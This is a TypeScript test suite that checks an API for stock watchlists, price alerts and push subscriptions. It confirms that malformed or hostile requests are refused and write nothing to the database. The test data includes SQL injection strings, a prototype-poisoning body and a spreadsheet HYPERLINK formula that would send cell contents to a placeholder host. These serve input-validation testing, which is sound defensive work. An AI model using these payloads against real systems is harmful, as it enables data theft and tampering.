import { describe, expect, it } from 'vitest';
import type { Database } from '../src/db/schema';
import { body, build, signIn } from './helper';

type Built = Awaited<ReturnType<typeof build>>;

/**
 * Only tables named here are compared, so a new table that requests can write to has to be added.
 * The type turns a misspelt name into a compile error.
 */
const TABLES: (keyof Database)[] = [
  'users',
  'sign_in_codes',
  'sessions',
  'refresh_tokens',
  'watchlist_entries',
  'push_preferences',
  'price_alerts',
  'alert_triggers',
  'push_subscriptions',
];

/** Every stored row, to show that a refused request wrote nothing. */
async function snapshot(b: Built) {
  const out: Record<string, unknown[]> = {};
  // Whole rows rather than counts, so that a changed column shows up as well as an added or
  // missing row.
  for (const t of TABLES) out[t] = await b.app.db.selectFrom(t).selectAll().execute();
  return out;
}

/**
 * 17 × 1024 is 17,408 characters, above the 16 KB limit (16,384). The `pad` member is unknown as
 * well, but the expected 413 shows that size is judged first.
 */
const big = 'x'.repeat(17 * 1024);
const json = { 'content-type': 'application/json' };

interface Case {
  name: string;
  method: 'GET' | 'POST' | 'PUT' | 'DELETE';
  url: string;
  payload?: string | Buffer;
  headers?: Record<string, string>;
  /**
   * Left out, it means 400.
   */
  status?: number;
}

const perRoute = (
  method: Exclude<Case['method'], 'GET'>,
  url: string,
  valid: Record<string, unknown>,
  wrongTypes: Record<string, unknown>,
): Case[] => [
  { name: 'malformed JSON', method, url, payload: '{"a":', headers: json },
  { name: 'JSON array', method, url, payload: '[]', headers: json },
  { name: 'JSON text', method, url, payload: '"x"', headers: json },
  { name: 'no body', method, url, headers: json },
  {
    name: 'wrong types',
    method,
    url,
    payload: JSON.stringify({ ...valid, ...wrongTypes }),
    headers: json,
  },
  {
    name: 'unknown member',
    method,
    url,
    payload: JSON.stringify({ ...valid, extra: 1 }),
    headers: json,
  },
  {
    name: 'prototype poisoning',
    method,
    url,
    payload: `{"__proto__":{"admin":true},${JSON.stringify(valid).slice(1)}`,
    headers: json,
  },
  {
    name: 'body over 16 KB',
    method,
    url,
    payload: JSON.stringify({ ...valid, pad: big }),
    headers: json,
    status: 413,
  },
  {
    name: 'form body',
    method,
    url,
    payload: 'a=1',
    headers: { 'content-type': 'application/x-www-form-urlencoded' },
    status: 415,
  },
];

const cases: Case[] = [
  ...perRoute(
    'POST',
    '/v1/auth/send_email_code',
    { email: 'new@example.com' },
    { email: ['new@example.com'] },
  ),
  ...perRoute(
    'POST',
    '/v1/auth/verify',
    { email: 'trader@example.com', code: '000000', platform: 'android' },
    { code: 123456 },
  ),
  {
    name: 'over-long code',
    method: 'POST',
    url: '/v1/auth/verify',
    headers: json,
    payload: JSON.stringify({ email: 'trader@example.com', code: '1'.repeat(5000) }),
  },
  ...perRoute(
    'POST',
    '/v1/auth/refresh',
    { refresh_token: 'abc', platform: 'android' },
    { refresh_token: 42 },
  ),
  {
    name: 'over-long refresh token',
    method: 'POST',
    url: '/v1/auth/refresh',
    headers: json,
    payload: JSON.stringify({ refresh_token: 'a'.repeat(600) }),
  },
  ...perRoute('POST', '/v1/auth/logout', { refresh_token: 'abc' }, { refresh_token: null }),
  ...perRoute('POST', '/v1/watchlist', { code: 'AAPL', name: 'Apple' }, { name: 7 }),
  ...[
    { name: 'empty code', code: '' },
    { name: 'over-long code', code: 'A'.repeat(21) },
    { name: 'code with a slash', code: 'A/B' },
    { name: 'code with a space', code: 'A B' },
    { name: 'code of dots', code: '..' },
    { name: 'code with SQL', code: "1' OR '1'='1" },
  ].map(
    (c): Case => ({
      name: `watchlist ${c.name}`,
      method: 'POST',
      url: '/v1/watchlist',
      headers: json,
      payload: JSON.stringify({ code: c.code }),
    }),
  ),
  {
    name: 'over-long name',
    method: 'POST',
    url: '/v1/watchlist',
    headers: json,
    payload: JSON.stringify({ code: 'AAPL', name: 'n'.repeat(65) }),
  },
  ...[
    { name: 'a line break after a formula', text: '=HYPERLINK("https://x.example/?"&A2,"看")\n' },
    { name: 'a carriage return', text: '贵州茅台\r' },
    { name: 'a NUL character', text: 'Apple\u0000' },
    { name: 'a C1 control character', text: 'Apple\u0085Inc' },
    { name: 'DEL', text: 'Apple\u007f' },
  ].map(
    (c): Case => ({
      name: `name with ${c.name}`,
      method: 'POST',
      url: '/v1/watchlist',
      headers: json,
      payload: JSON.stringify({ code: 'AAPL', name: c.text }),
    }),
  ),
  {
    name: 'a body declared as UTF-16',
    method: 'POST',
    url: '/v1/watchlist',
    headers: { 'content-type': 'application/json; charset=utf-16' },
    payload: Buffer.from('{"code":"AAPL"}', 'utf16le'),
    status: 415,
  },
  {
    name: 'a body declared in another charset',
    method: 'POST',
    url: '/v1/watchlist',
    headers: { 'content-type': 'application/json; charset="iso-8859-1"' },
    payload: '{"code":"AAPL"}',
    status: 415,
  },
  {
    name: 'bytes that are not UTF-8',
    method: 'POST',
    url: '/v1/watchlist',
    headers: json,
    payload: Buffer.concat([
      Buffer.from('{"code":"AAPL","name":"'),
      Buffer.from([0xff, 0xfe]),
      Buffer.from('"}'),
    ]),
  },
  {
    name: 'code as number',
    method: 'POST',
    url: '/v1/watchlist',
    headers: json,
    payload: '{"code":600519}',
  },
  { name: 'delete over-long code', method: 'DELETE', url: `/v1/watchlist/${'9'.repeat(21)}` },
  {
    name: 'delete code with a quote',
    method: 'DELETE',
    url: `/v1/watchlist/${encodeURIComponent("60'; DROP TABLE users")}`,
  },
  { name: 'delete code with an encoded slash', method: 'DELETE', url: '/v1/watchlist/A%2FB' },
  { name: 'delete bad percent-encoding', method: 'DELETE', url: '/v1/watchlist/%E0%A4%A' },
  {
    name: 'delete very long path segment',
    method: 'DELETE',
    url: `/v1/watchlist/${'9'.repeat(300)}`,
    status: 414,
  },
  // The import takes longer bodies than the rest: a thousand lines.
  ...perRoute('POST', '/v1/watchlist/batch', { codes: ['600519'] }, { codes: '600519' }).filter(
    (c) => c.status !== 413,
  ),
  {
    name: 'import body over 256 KB',
    method: 'POST',
    url: '/v1/watchlist/batch',
    headers: json,
    payload: JSON.stringify({ codes: ['600519'], pad: 'x'.repeat(257 * 1024) }),
    status: 413,
  },
  ...perRoute('PUT', '/v1/push/preferences', { threshold: 'all' }, { quiet_hours_enabled: 'yes' }),
  ...perRoute(
    'POST',
    '/v1/alerts',
    { code: '600519', rule: 'above', value: 1500 },
    { value: '1500' },
  ),
  ...perRoute('PUT', '/v1/alerts/1', { value: 1500, armed: true }, { armed: 'true' }),
  { name: 'delete alert id that is no number', method: 'DELETE', url: '/v1/alerts/abc' },
  { name: 'delete alert id 0', method: 'DELETE', url: '/v1/alerts/0' },
  { name: 'delete alert id with a fraction', method: 'DELETE', url: '/v1/alerts/1.5' },
  {
    name: 'change alert id in exponent form',
    method: 'PUT',
    url: '/v1/alerts/1e0',
    headers: json,
    payload: '{"value":1500,"armed":true}',
  },
  { name: 'triggered limit with a fraction', method: 'GET', url: '/v1/alerts/triggered?limit=1.5' },
  { name: 'triggered limit in hexadecimal', method: 'GET', url: '/v1/alerts/triggered?limit=0x10' },
  { name: 'news limit with a fraction', method: 'GET', url: '/api/news/history?limit=1.5' },
  ...perRoute(
    'POST',
    '/v1/push/subscriptions',
    {
      endpoint: 'https://push.example.net/x',
      keys: { p256dh: `B${'A'.repeat(86)}`, auth: 'A'.repeat(22) },
    },
    { endpoint: 7 },
  ),
  {
    name: 'over-long push endpoint',
    method: 'POST',
    url: '/v1/push/subscriptions',
    headers: json,
    payload: JSON.stringify({
      endpoint: `https://push.example.net/${'x'.repeat(2100)}`,
      keys: { p256dh: `B${'A'.repeat(86)}`, auth: 'A'.repeat(22) },
    }),
  },
];

describe('bad input', () => {
  it.each(cases)(
    '$method $url: $name answers 4xx in the envelope and writes nothing',
    async (c) => {
      // A new server for each case, so that rows from one cannot hide or cause a difference in the
      // next.
      const b = await build();
      const s = await signIn(b);
      // Puts a row in the watchlist, so that a refused request that deleted or changed entries
      // would be noticed.
      await b.app.inject({
        method: 'POST',
        url: '/v1/watchlist',
        payload: { code: '600519' },
        headers: { authorization: `Bearer ${s.access}` },
      });
      // Taken after the sign-in and the first entry, since both of those write rows.
      const before = await snapshot(b);
      // The token is spread in last, after the case's own headers. `payload` is left out
      // altogether when undefined, so that the case really has no body.
      const res = await b.app.inject({
        method: c.method,
        url: c.url,
        headers: { ...c.headers, authorization: `Bearer ${s.access}` },
        ...(c.payload !== undefined ? { payload: c.payload } : {}),
      });
      expect(res.statusCode).toBe(c.status ?? 400);
      const reply = body(res);
      // `toEqual` allows no further members, so a reply that also carried details of the error
      // would fail.
      expect(reply).toEqual({ code: res.statusCode, msg: expect.any(String) });
      expect(reply.msg.length).toBeGreaterThan(0);
      // Covers the sign-in routes too: a refused mail request may not leave a code behind, nor a
      // refused logout end a session.
      expect(await snapshot(b)).toEqual(before);
    },
  );
});
